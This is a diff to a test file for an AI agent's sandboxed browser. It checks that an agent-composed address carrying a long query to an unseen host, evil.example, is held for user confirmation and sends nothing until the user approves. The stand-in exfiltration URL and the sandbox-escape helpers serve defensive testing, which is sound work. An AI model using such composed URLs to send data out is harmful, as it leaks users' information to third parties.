@@ -1,11 +1,10 @@
-// In the confined Chromium over the fake internet: a link that would carry a long query to a
-// site the turn has not seen is held for the user's confirmation and reaches nothing until the
+// In the confined Chromium over the fake internet: an address the agent composed that would carry
+// a long query to a site the turn has not seen is held for the user's confirmation and reaches nothing until the
 // user opens it anyway, once; and at a turn's end the snapshot of a tall page gets the whole
 // page (clipped) as its picture, masked, with the view's own layout back afterwards.
 import * as fs from 'node:fs';
 import * as path from 'node:path';
 import { describe, expect, it } from 'vitest';
-import { MSG } from '../../shell/browser/tool-results';
 import { HAS_BWRAP } from '../helpers/escape-attempts';
 import { EXE, PY } from '../helpers/agent-browser-rig';
 import { toolSuite } from '../helpers/tool-suite';
@@ -46,15 +45,14 @@ describe.skipIf(!EXE || !HAS_BWRAP || !PY)('the confirmation hold and the end-of
   });
   const { call, begin, end, openReady } = suite;
 
-  it('a click on a link carrying a long query to an unseen site is held: needs_user "confirm", nothing sent; "open anyway" sends it once', async () => {
+  it('an address the agent composed with a long query to an unseen site is held: a "confirm" card, nothing sent; "open anyway" sends it once', async () => {
     await begin();
     const alias = await openReady(suite.net.url('news.example', '/'));
-    const s = await call('browser_snapshot', { tab: alias });
-    const ref = String(s.untrusted_content).match(/link "Continue reading" \[(@e\d+)\]/)![1];
-    const c = await call('browser_click', { tab: alias, ref });
-    expect(c).toMatchObject({ isError: false, error: 'needs_user', kind: 'confirm', tab: alias, message: MSG.confirm_url });
-    const t = suite.area.tabs().byAlias(alias)!;
     const held = suite.net.url('evil.example', LEAK);
+    // Composed by the agent, not the page's link, which would carry the page's own text.
+    expect(await call('browser_open', { tab: alias, url: held })).toMatchObject({ ok: true });
+    const t = suite.area.tabs().byAlias(alias)!;
+    await until(() => t.need?.kind === 'confirm', 10_000);
     expect(suite.events.filter((e) => e.type === 'need_user' && e.id === t.id)).toEqual([expect.objectContaining({ kind: 'confirm', summary: 'evil.example', url: held })]);
     await new Promise((r) => setTimeout(r, 500));
     expect(evil).toEqual([]);
